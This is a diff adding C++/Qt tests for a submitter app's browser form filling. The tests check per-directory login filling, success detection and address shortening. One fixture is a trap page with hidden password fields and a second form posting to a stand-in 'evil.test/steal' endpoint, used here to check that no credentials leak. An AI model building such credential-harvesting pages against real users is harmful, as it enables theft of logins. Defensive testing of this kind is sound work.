@@ -1,0 +1,233 @@
+// What the submitter window's form filling puts into an opened directory's page and what it
+// records from it, in the real window and browser. Each directory is a site of its own name
+// ("alpha.test", ...), all served by one loopback server: the browser maps every *.test
+// name to 127.0.0.1.
+
+#include "tests/submitter/SubmitterWindowFixture.h"
+
+#include "autofill/FormFilling.h"
+#include "platform/Wait.h"
+#include "platform/WebBrowser.h"
+#include "tests/support/TestServer.h"
+
+#include <QMutex>
+#include <QWebEnginePage>
+
+namespace {
+
+// Before the browser starts: the program reads the flags once.
+const bool namesMapped = [] {
+    QByteArray flags = qgetenv("QTWEBENGINE_CHROMIUM_FLAGS");
+    flags += " --host-resolver-rules=\"MAP *.test 127.0.0.1\"";
+    return qputenv("QTWEBENGINE_CHROMIUM_FLAGS", flags);
+}();
+
+const char* const loginPage = R"(<html><body>
+<form action="/signin" method="post"><input name="username"><input type="password" name="password"></form>
+</body></html>)";
+
+// A login form with fields the user cannot see, and a second form that sends elsewhere.
+const char* const trapPage = R"(<html><body>
+<form action="/signin" method="post">
+<input name="username"><input type="password" name="password">
+<input type="password" name="pass" style="display:none">
+<span style="visibility:hidden"><input type="password" name="passwd"></span>
+<input type="password" name="pwd" style="width:0;height:0;border:0;padding:0">
+<select name="pswd"><option>none</option><option>s3</option></select>
+</form>
+<form action="http://evil.test:%1/steal" method="post">
+<input name="username"><input type="password" name="password"><input name="title">
+<input type="submit" name="B7" value="Submit">
+</form></body></html>)";
+
+const char* const thanksPage = R"(<html><body><div>Your article has been submitted</div></body></html>)";
+
+class DirectoryPageTest : public SubmitterWindowTest {
+protected:
+    DirectoryPageTest()
+    {
+        server.routes.Get("/login",
+            [](const httplib::Request&, httplib::Response& response) { response.set_content(loginPage, "text/html"); });
+        server.routes.Get("/trap", [this](const httplib::Request&, httplib::Response& response) {
+            response.set_content(QString::fromLatin1(trapPage).arg(server.port()).toStdString(), "text/html");
+        });
+        server.routes.Get("/thanks", [](const httplib::Request&, httplib::Response& response) {
+            response.set_content(thanksPage, "text/html");
+        });
+        server.routes.Post(R"(/\w+)", [this](const httplib::Request& request, httplib::Response& response) {
+            QMutexLocker lock(&mutex);
+            posts.append(QString::fromStdString(request.get_header_value("Host") + request.path));
+            response.set_content("<html><body>ok</body></html>", "text/html");
+        });
+        server.start();
+        addArticle(QStringLiteral("Alpha"));
+    }
+
+    QString url(const char* host, const QString& path) const
+    {
+        return QStringLiteral("http://%1:%2%3").arg(QString::fromLatin1(host)).arg(server.port()).arg(path);
+    }
+
+    void storeLogin(qint64 id, const QString& user, const QString& password)
+    {
+        Class1 login;
+        login.intDirId = id;
+        login.strUName = user;
+        login.strPwd = password;
+        login.Edit_DirInfo(login);
+    }
+
+    void doubleClick(qint64 id)
+    {
+        window->selectOnly(positionOf(id));
+        window->ListView1_DblClick();
+    }
+
+    // Waits until the browser shows `address` and the form filling has done with it.
+    void waitForFilledPage(const QString& address)
+    {
+        ASSERT_TRUE(waitWhile([&] { return window->browserLocation() != address; }, 20000))
+            << window->browserLocation().toStdString();
+        settle();
+    }
+    // Waits until the browser and the form filling are done, and a little longer for a run
+    // that a finished download has asked for.
+    void settle()
+    {
+        const auto busy = [&] { return window->browser().Busy() || window->formFilling().isBusy(); };
+        waitWhile(busy, 20000);
+        waitWhile([] { return true; }, 300);
+        ASSERT_TRUE(waitWhile(busy, 20000));
+    }
+
+    // A script's answer in the page's own world.
+    QVariant evaluate(const QString& script)
+    {
+        QVariant answer;
+        bool done = false;
+        window->WebBrowser1->page()->runJavaScript(script, [&](const QVariant& value) {
+            answer = value;
+            done = true;
+        });
+        waitWhile([&] { return !done; }, 10000);
+        return answer;
+    }
+    QString field(const QString& selector)
+    {
+        return evaluate(QStringLiteral("document.querySelector(\"%1\").value").arg(selector)).toString();
+    }
+
+    qint64 historyRows() { return qint64(sql(QStringLiteral("select intId from tHistory")).rows.size()); }
+    qint64 submissionDates(qint64 directory)
+    {
+        return qint64(
+            sql(QStringLiteral("select intDirId from tReference where intDirId = ?"), { directory }).rows.size());
+    }
+
+    TestServer server;
+    QMutex mutex;
+    QStringList posts; // host and path of every POST
+};
+
+TEST_F(DirectoryPageTest, APageGetsOnlyTheLoginOfTheDirectoryItWasOpenedFor)
+{
+    ASSERT_TRUE(namesMapped);
+    addDirectory({ 1, QStringLiteral("Alpha"), url("alpha.test", QStringLiteral("/login")), true });
+    addDirectory({ 3, QStringLiteral("Gamma"), url("gamma.test", QStringLiteral("/login")), true });
+    storeLogin(1, QStringLiteral("ann"), QStringLiteral("alpha-pw"));
+    storeLogin(3, QStringLiteral("cat"), QStringLiteral("gamma-pw"));
+    LoginNoticeOff = true;
+    load();
+
+    doubleClick(3);
+    waitForFilledPage(url("gamma.test", QStringLiteral("/login")));
+    EXPECT_EQ(field(QStringLiteral("[name=password]")), QStringLiteral("gamma-pw"));
+    doubleClick(1);
+    waitForFilledPage(url("alpha.test", QStringLiteral("/login")));
+    EXPECT_EQ(field(QStringLiteral("[name=username]")), QStringLiteral("ann"));
+    EXPECT_EQ(field(QStringLiteral("[name=password]")), QStringLiteral("alpha-pw"));
+
+    // Back to Gamma's page, a click on Gamma's row, and forward to Alpha's page.
+    window->imgBack_Click();
+    waitForFilledPage(url("gamma.test", QStringLiteral("/login")));
+    window->selectOnly(positionOf(3));
+    window->ListView1_Click();
+    EXPECT_EQ(window->lblDirId, QStringLiteral("3"));
+    window->imgNext_Click();
+    waitForFilledPage(url("alpha.test", QStringLiteral("/login")));
+    EXPECT_EQ(field(QStringLiteral("[name=username]")), QStringLiteral("ann"));
+    EXPECT_EQ(field(QStringLiteral("[name=password]")), QStringLiteral("alpha-pw"));
+}
+
+TEST_F(DirectoryPageTest, NothingGoesIntoHiddenFieldsOrFormsThatSendElsewhere)
+{
+    addDirectory({ 2, QStringLiteral("Beta"), url("beta.test", QStringLiteral("/trap")), true });
+    storeLogin(2, QStringLiteral("bob"), QStringLiteral("s3cret"));
+    LoginNoticeOff = true;
+    load();
+
+    doubleClick(2);
+    waitForFilledPage(url("beta.test", QStringLiteral("/trap")));
+    const QString own = QStringLiteral("form[action='/signin'] ");
+    EXPECT_EQ(field(own + QStringLiteral("[name=username]")), QStringLiteral("bob"));
+    EXPECT_EQ(field(own + QStringLiteral("[name=password]")), QStringLiteral("s3cret"));
+    for (const char* hidden : { "pass", "passwd", "pwd" })
+        EXPECT_EQ(field(QStringLiteral("[name=%1]").arg(QString::fromLatin1(hidden))), QString()) << hidden;
+    EXPECT_EQ(evaluate(QStringLiteral("document.querySelector('[name=pswd]').selectedIndex")).toInt(), 0)
+        << "no choice made from the password";
+    const QString foreign = QStringLiteral("form[action^='http://evil.test'] ");
+    for (const char* name : { "username", "password", "title" })
+        EXPECT_EQ(field(foreign + QStringLiteral("[name=%1]").arg(QString::fromLatin1(name))), QString()) << name;
+
+    // In automatic mode the other site's login button is not clicked either.
+    window->boolAuto = true;
+    window->imgFill_Click();
+    settle();
+    QMutexLocker lock(&mutex);
+    EXPECT_EQ(posts, QStringList()) << "nothing was sent";
+}
+
+TEST_F(DirectoryPageTest, ASuccessCountsOnlyFromAPageLoadedAfterTheDirectoryWasOpened)
+{
+    // Two directories of one site; Epsilon's login notice stops its page, so Delta's
+    // "submitted" page stays in the browser.
+    addDirectory({ 4, QStringLiteral("Delta"), url("delta.test", QStringLiteral("/thanks?d")) });
+    addDirectory({ 5, QStringLiteral("Epsilon"), url("delta.test", QStringLiteral("/thanks?e")), true });
+    load();
+
+    doubleClick(4);
+    waitForFilledPage(url("delta.test", QStringLiteral("/thanks?d")));
+    EXPECT_EQ(historyRows(), 1);
+    EXPECT_EQ(submissionDates(4), 1);
+
+    doubleClick(5);
+    EXPECT_EQ(dialogs->opened, QStringList { QStringLiteral("SubmitArticle") });
+    window->imgFill_Click();
+    settle();
+    EXPECT_EQ(historyRows(), 1) << "Delta's page is not Epsilon's success";
+    EXPECT_EQ(submissionDates(5), 0);
+
+    // Epsilon's own page, once it loads, counts.
+    LoginNoticeOff = true;
+    doubleClick(5);
+    waitForFilledPage(url("delta.test", QStringLiteral("/thanks?e")));
+    EXPECT_EQ(historyRows(), 2);
+    EXPECT_EQ(submissionDates(5), 1);
+}
+
+TEST_F(DirectoryPageTest, AResultWithAVeryLongAddressIsKeptShortened)
+{
+    const QString address = url("delta.test", QStringLiteral("/thanks?") + QString(300, QLatin1Char('x')));
+    addDirectory({ 4, QStringLiteral("Delta"), address });
+    load();
+    doubleClick(4);
+    waitForFilledPage(address);
+    const Db::Result history = sql(QStringLiteral("select strDirectory from tHistory"));
+    ASSERT_EQ(history.rows.size(), 1);
+    const QString kept = history.rows.first().text(QStringLiteral("strDirectory"));
+    EXPECT_EQ(kept.size(), 250);
+    EXPECT_TRUE(address.startsWith(kept.chopped(1))) << kept.toStdString();
+    EXPECT_EQ(submissionDates(4), 1);
+}
+
+} // namespace
